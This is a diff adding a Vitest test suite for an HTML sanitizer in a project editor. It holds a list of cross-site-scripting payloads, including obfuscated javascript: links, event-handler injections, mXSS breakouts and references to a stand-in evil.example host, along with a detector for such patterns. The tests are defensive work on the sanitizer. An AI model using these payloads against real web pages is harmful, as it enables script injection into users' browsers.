@@ -1,0 +1,155 @@
+import { describe, expect, it } from 'vitest';
+import { scriptScrambler } from '../core/scramblers';
+import { isUnsafeAddress, sanitizeProjectMarkup } from './sanitize';
+
+/** The markup as the document writes it back (what the canvas's inner markup looks like). */
+function canonical(markup: string): string {
+  const t = document.createElement('template');
+  t.innerHTML = markup;
+  return t.innerHTML;
+}
+
+function parse(markup: string): HTMLTemplateElement {
+  const t = document.createElement('template');
+  t.innerHTML = markup;
+  return t;
+}
+
+const script = (name: string, text: string) =>
+  `<div id="lambda__${scriptScrambler.Refresh(name)}" class="kestrovaScript">${scriptScrambler.Refresh(text)}</div>`;
+
+// A project as the workspace leaves it: two layers, every kind of object with its
+// attributes, gallery tiles, a selector database, a plugin marker and scripts.
+const REALISTIC_PROJECT =
+  '<div id="layer1" class="kestrovalayer" backgroundcolor="#101820" scroll="true" style="background-color: rgb(16, 24, 32); display: block;">' +
+  '<div id="asubmask1" class="droptarget">' +
+  '<div id="textid3a9b1b7a45" class="kestrovaab kestrovaenginetext" draggable="true" objecttext="Olá: 10 &amp; &quot;mais&quot; (b)" data-top="12" data-left="50" data-zindex="2" data-collision="0" data-triggerclick="[&quot;Main.kvo&quot;]" data-preset="nonepreset" fontsize="22px" fontcolor="#ffffff" textalign="center" animation="pulse" style="font-size: 22px; color: rgb(255, 255, 255); text-align: center;">Olá: 10 &amp; "mais" &lt;b&gt;</div>' +
+  '<div id="kimgid1234567" class="kestrovaab kestrovaimg" draggable="true" data-sizeh="80" data-zindex="0" objecttext="/images/IMG9A" style="background: url(/images/IMG9A); height: 100px; width: 100px; background-size: 100% 100%; z-index: 0;"></div>' +
+  '<div id="buttonid9a1b2b" class="kestrovaab kestrovaenginebutton" draggable="true" data-top="34" data-zindex="1" objecttext="Button" data-triggerclick="[]" buttonradius="35px" shadow="none">Button</div>' +
+  '<input id="inputid77a1" class="kestrovaab kestrovaengineinput" draggable="true" objectid="b41a09a3" data-collision="0" data-triggerclick="[]" data-preset="nonepreset" data-left="50" placeholder="Seu e-mail" value=" x ">' +
+  '<input id="privateid1b2b" class="kestrovaab kestrovaengineinput" type="password" draggable="true" backgroundimage="https://cdn.example.com/lock.png">' +
+  '<select id="selectid55a0b" class="kestrovaab kestrovaenginselect" draggable="true"><option value="1">Servidor 1</option></select>' +
+  '</div>' +
+  '<div id="galeryList" class="galeryStore">' +
+  '<div id="IMG9A" class="galeryTile" style="background: url(/images/IMG9A); background-size: cover;"><div class="useGalery">Usar</div><div class="killGalery">Remover</div></div>' +
+  '<div id="linkpic_k3j4h5" class="galeryTile" style="background: url(https://example.com/a%20b.png?x=1&amp;y=2)"><div class="useGalery">Usar</div><div class="killGalery">Remover</div></div>' +
+  '</div>' +
+  '<div id="SelectorManagerselectid55a0b" class="SelectorManagerDatabase" style="display: none;">' +
+  '<div class="SelectorEntry" data-group="Brasil" entryname="Servidor 1" entryhost="sv1.example.com" entryport="443">Servidor 1</div>' +
+  '</div>' +
+  '</div>' +
+  '<div id="layer2" class="kestrovalayer" backgroundcolor="" scroll="false" style="display: none;"><div id="asubmask2" class="droptarget"></div></div>' +
+  '<div id="KestrovaLibraryHolder" style="display: none;">' +
+  '<div id="pluginLibrary"><div id="internal__LIBRARY__fonts5" class="pluginMarker"></div></div>' +
+  '<div id="scriptLibrary" class="scriptLibrary">' +
+  script('Main.kvo', 'function start() {\n  showModernDialog("Oi", "<b>olá</b> & até");\n}\n') +
+  script('Tela Dois.kvo', '// 한국어 注释 — “quotes”\nlet a = 1 < 2 && 3 > 2;\n') +
+  '</div></div>';
+
+describe('sanitizeProjectMarkup keeps the project as it is', () => {
+  it('a realistic project (layers, objects, gallery, selectors, plugin, scripts) comes back unchanged', () => {
+    expect(canonical(REALISTIC_PROJECT)).toBe(REALISTIC_PROJECT);
+    expect(sanitizeProjectMarkup(REALISTIC_PROJECT)).toBe(REALISTIC_PROJECT);
+  });
+
+  it('scrambled script entries keep their ids and content code unit for code unit, CJK and Hangul included', () => {
+    const names = ['Main.kvo', '가나다.kvo', '漢字テスト.kvo', 'x'.repeat(200)];
+    const markup = '<div id="scriptLibrary">' + names.map((n) => script(n, `${n}\n한글 中文 ${n}`)).join('') + '</div>';
+    const out = parse(sanitizeProjectMarkup(markup)).content;
+    const entries = [...out.querySelectorAll('[id^="lambda__"]')];
+    expect(entries.map((e) => scriptScrambler.Defresh(e.id.slice('lambda__'.length)))).toEqual(names);
+    expect(entries.map((e) => scriptScrambler.Defresh(e.textContent ?? ''))).toEqual(names.map((n) => `${n}\n한글 中文 ${n}`));
+  });
+
+  it.each([
+    ['an empty text', ''],
+    ['text without markup', 'só texto'],
+    ['unknown attribute names and untrimmed values', '<div id="a" whatever="  x  " data-ção="1" class=" k "></div>'],
+    ['a picture as a data address', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">'],
+    ['ordinary links', '<a href="https://example.com/x?a=1" target="_blank">x</a><a href="#layer2">y</a>'],
+  ])('%s is kept', (_name, markup) => {
+    expect(sanitizeProjectMarkup(markup)).toBe(canonical(markup));
+  });
+});
+
+describe('sanitizeProjectMarkup removes what could run code', () => {
+  // Each payload would run code, load a foreign document or restyle the page.
+  const PAYLOADS: [string, string][] = [
+    ['script element', '<script>window.__pwned=1</script>'],
+    ['script inside svg', '<svg><script>window.__pwned=1</script></svg>'],
+    ['img onerror', '<img src="x" onerror="window.__pwned=1">'],
+    ['svg onload', '<svg onload="window.__pwned=1"></svg>'],
+    ['source onerror', '<video><source onerror="window.__pwned=1"></video>'],
+    ['handler with odd case', '<div OnClick="window.__pwned=1" onmouseover="x()">t</div>'],
+    ['javascript link', '<a href="javascript:window.__pwned=1">x</a>'],
+    ['javascript link with entities and spaces', '<a href=" &#106;ava&#x73;cript&colon;window.__pwned=1">x</a>'],
+    ['javascript link with tab and newline', '<a href="java\tscr\nipt:window.__pwned=1">x</a>'],
+    ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
+    ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
+    ['iframe', '<iframe src="https://evil.example/"></iframe>'],
+    ['iframe srcdoc', '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>'],
+    ['object', '<object data="javascript:window.__pwned=1"></object>'],
+    ['embed', '<embed src="https://evil.example/x.swf">'],
+    ['base', '<base href="https://evil.example/">'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">'],
+    ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
+    ['style element', '<style>@import url(https://evil.example/x.css); body{display:none}</style>'],
+    ['form action', '<form action="https://evil.example/"><input name="q"><button formaction="javascript:window.__pwned=1">b</button></form>'],
+    ['input formaction', '<input type="image" src="x.png" formaction="https://evil.example/">'],
+    ['svg use with javascript', '<svg><a xlink:href="javascript:window.__pwned=1"><text>x</text></a></svg>'],
+    ['math confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
+    ['noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
+    ['template content', '<template><img src=x onerror="window.__pwned=1"></template>'],
+    ['srcset with javascript', '<img srcset="a.png 1x, javascript:window.__pwned=1 2x">'],
+    ['details ontoggle', '<details open ontoggle="window.__pwned=1"><summary>s</summary></details>'],
+  ];
+
+  /** What in parsed markup could run code or load a foreign document or style. */
+  function dangers(markup: string): string[] {
+    const found: string[] = [];
+    const walk = (root: DocumentFragment) => {
+      for (const el of root.querySelectorAll('*')) {
+        const tag = el.tagName.toLowerCase();
+        if (['script', 'iframe', 'object', 'embed', 'base', 'meta', 'link', 'style', 'form'].includes(tag)) found.push(tag);
+        for (const attr of el.attributes) {
+          const name = attr.name.toLowerCase();
+          if (name.startsWith('on') || ['action', 'formaction', 'srcdoc'].includes(name)) found.push(`${tag}[${name}]`);
+          if (['href', 'src', 'xlink:href', 'data', 'srcset'].includes(name) && /script:|data:text/.test(attr.value.replace(/\s/g, '').toLowerCase()))
+            found.push(`${tag}[${name}]=${attr.value}`);
+        }
+        if (el instanceof HTMLTemplateElement) walk(el.content);
+      }
+    };
+    walk(parse(markup).content);
+    return found;
+  }
+
+  it.each(PAYLOADS)('%s', (_name, payload) => {
+    expect(dangers(payload)).not.toEqual([]);
+    expect(dangers(sanitizeProjectMarkup(payload))).toEqual([]);
+  });
+
+  it('keeps the harmless parts around a payload', () => {
+    const out = sanitizeProjectMarkup('<div id="layer1" class="kestrovalayer"><img src="x" onerror="x()" objecttext="a"><form><p>kept</p></form></div>');
+    expect(out).toBe('<div id="layer1" class="kestrovalayer"><img src="x" objecttext="a"><p>kept</p></div>');
+  });
+});
+
+describe('isUnsafeAddress', () => {
+  it.each([
+    ['javascript:x', true],
+    ['  JaVaScRiPt:x', true],
+    ['\u0001javascript:x', true],
+    ['vbscript:x', true],
+    ['livescript:x', true],
+    ['data:text/html,<b>', true],
+    ['data:application/xhtml+xml,x', true],
+    ['data:image/png;base64,AAAA', false],
+    ['https://example.com/javascript:x', false],
+    ['/images/ABC', false],
+    ['#layer1', false],
+    ['mailto:a@example.com', false],
+  ])('%j → %s', (address, unsafe) => {
+    expect(isUnsafeAddress(address)).toBe(unsafe);
+  });
+});
